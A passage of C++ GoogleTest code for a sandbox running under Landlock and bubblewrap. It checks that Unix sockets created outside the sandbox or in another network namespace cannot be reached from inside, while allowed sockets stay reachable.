    const qint64 written = QFileInfo(path("tmp/log")).size();
    EXPECT_EQ(jobs(), 0);
    EXPECT_EQ(QFileInfo(path("tmp/log")).size(), written);
}

namespace {

// A socket listening at `path` (its descriptor, which the caller closes).
int listenAt(const QString& path)
{
    const int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    const QByteArray name = QFile::encodeName(path);
    std::memcpy(address.sun_path, name.constData(), std::min(sizeof address.sun_path - 1, size_t(name.size())));
    if (::bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd, 8) != 0) {
        ::close(fd);
        return -1;
    }
    return fd;
}

bool saysReached(const QString& output, const QString& socket)
{
    return output.contains(socket + QStringLiteral(" reached"));
}

// A program for the command to run (python3 <it> <socket>...): it listens on a socket of
// its own (tmp/own.sock), says it has started (tmp/started), waits a while at most for the
// last socket it is given to be made, then connects to each and prints "<socket> reached"
// or "<socket> refused".
QString connector(const QString& folder)
{
    const QString script = folder + QStringLiteral("/connect.py");
    writeTestFile(script, "import os, socket, sys, time\n"
                          "if os.path.exists('tmp/own.sock'):\n"
                          "    os.remove('tmp/own.sock')\n"
                          "own = socket.socket(socket.AF_UNIX)\n"
                          "own.bind('tmp/own.sock')\n"
                          "own.listen()\n"
                          "open('tmp/started', 'w').close()\n"
                          "for _ in range(600):\n"
                          "    if os.path.exists(sys.argv[-1]):\n"
                          "        break\n"
                          "    time.sleep(0.05)\n"
                          "for path in sys.argv[1:]:\n"
                          "    s = socket.socket(socket.AF_UNIX)\n"
                          "    try:\n"
                          "        s.connect(path)\n"
                          "        print(path, 'reached')\n"
                          "    except OSError as e:\n"
                          "        print(path, 'refused:', e.strerror)\n");
    return QStringLiteral("python3 '%1'").arg(script);
}

QString connectingTo(const QString& folder, const QStringList& sockets)
{
    QString command = connector(folder);
    for (const QString& socket : sockets)
        command += QStringLiteral(" '%1'").arg(socket);
    return command;
}

} // namespace

// A socket made outside the sandbox is out of reach where the kernel can refuse
// connecting by path, under bubblewrap as under Landlock: one made before the command,
// which no mask names, and one made once it runs; the reachable ones and the command's own
// stay reachable.
TEST_P(SandboxTest, SocketsMadeOutsideAreOutOfReach)
{
    if (Sandbox::landlockAbi() < 9)
        GTEST_SKIP() << "this kernel's Landlock cannot refuse connecting to a socket by path";
    ASSERT_TRUE(QDir().mkpath(path("outside")) && QDir().mkpath(path("agent")));
    const QString before = path("outside/before.sock");
    const QString after = path("outside/after.sock");
    const QString agent = path("agent/agent.sock");
    const QString own = path("tmp/own.sock");
    const int listeners[] = {listenAt(before), listenAt(agent)};
    ASSERT_GE(std::min(listeners[0], listeners[1]), 0) << std::strerror(errno);
    Sandbox::Policy reaching = policy();
    reaching.reachableSockets = {agent};
    std::atomic<int> made{-1};
    std::thread maker([&] {
        if (processEventsUntil([&] { return QFile::exists(path("tmp/started")); }, std::chrono::seconds(30)))
            made = listenAt(after);
    });
    const ProcessRunner::Result result = run(connectingTo(path("tmp"), {before, agent, own, after}), reaching);
    maker.join();
    for (int fd : {listeners[0], listeners[1], made.load()}) {
        if (fd >= 0)
            ::close(fd);
    }
    ASSERT_GE(made.load(), 0) << "the command never started: " << result.output.toStdString();
    const std::string output = result.output.toStdString();
    EXPECT_FALSE(saysReached(result.output, before)) << output;
    EXPECT_FALSE(saysReached(result.output, after)) << output;
    EXPECT_TRUE(saysReached(result.output, agent)) << output;
    EXPECT_TRUE(saysReached(result.output, own)) << output;
}

// A socket bound in another network namespace is missing from DUZIVE's own table of bound
// sockets, so no mask ever names it; connecting by path still reaches it from here, but not
// from the sandbox.
TEST_P(SandboxTest, ASocketOfAnotherNetworkNamespaceIsOutOfReach)
{
    if (Sandbox::landlockAbi() < 9)
        GTEST_SKIP() << "this kernel's Landlock cannot refuse connecting to a socket by path";
    ASSERT_TRUE(QDir().mkpath(path("outside")));
    const QString socket = path("outside/elsewhere.sock");
    ProcessRunner::Options server;
    server.executable = QStringLiteral("unshare");
    // An ordinary user makes a network namespace inside a user namespace of its own.
    server.arguments = ::geteuid() == 0 ? QStringList{QStringLiteral("-n")} : QStringList{QStringLiteral("-rn")};
    server.arguments << QStringLiteral("python3") << QStringLiteral("-c")
                     << QStringLiteral("import socket,sys,time; s=socket.socket(socket.AF_UNIX); s.bind(sys.argv[1]); "
                                       "s.listen(); time.sleep(300)")
                     << socket;
    const ProcessRunner::Detached listener = ProcessRunner::startDetached(server);
    ASSERT_GT(listener.pid, 0) << listener.error.toStdString();
    processEventsUntil([&] { return QFile::exists(socket) || !ProcessRunner::isDetachedRunning(listener.pid); },
                       std::chrono::seconds(20));
    if (!QFile::exists(socket)) {
        ProcessRunner::terminateDetached(listener.pid);
        GTEST_SKIP() << "no network namespace can be made here (unshare " << server.arguments.first().toStdString()
                     << " failed)";
    }
    const ProcessRunner::Result outside = run(connectingTo(path("tmp"), {socket}), std::nullopt);
    const ProcessRunner::Result inside = run(connectingTo(path("tmp"), {socket}), policy());
    ProcessRunner::terminateDetached(listener.pid);
    ProcessRunner::waitForDetached(listener.pid, std::chrono::seconds(10));
    EXPECT_TRUE(saysReached(outside.output, socket)) << outside.output.toStdString();
    EXPECT_FALSE(saysReached(inside.output, socket)) << inside.output.toStdString();
    EXPECT_TRUE(inside.output.contains(QLatin1String("refused"))) << inside.output.toStdString();
}

INSTANTIATE_TEST_SUITE_P(Mechanisms, SandboxTest,
                         ::testing::Values(Sandbox::Mechanism::landlock, Sandbox::Mechanism::bubblewrap),
                         [](const auto& info) { return Sandbox::mechanismName(info.param).toStdString(); });

// Run as root, the tables above run once more as an ordinary user.
TEST(SandboxAsAnOrdinaryUser, TheTablesHoldThereToo)
{
    EXPECT_PASSES_AS_ORDINARY_USER(QStringLiteral("Mechanisms/SandboxTest.*"));
}

} // namespace
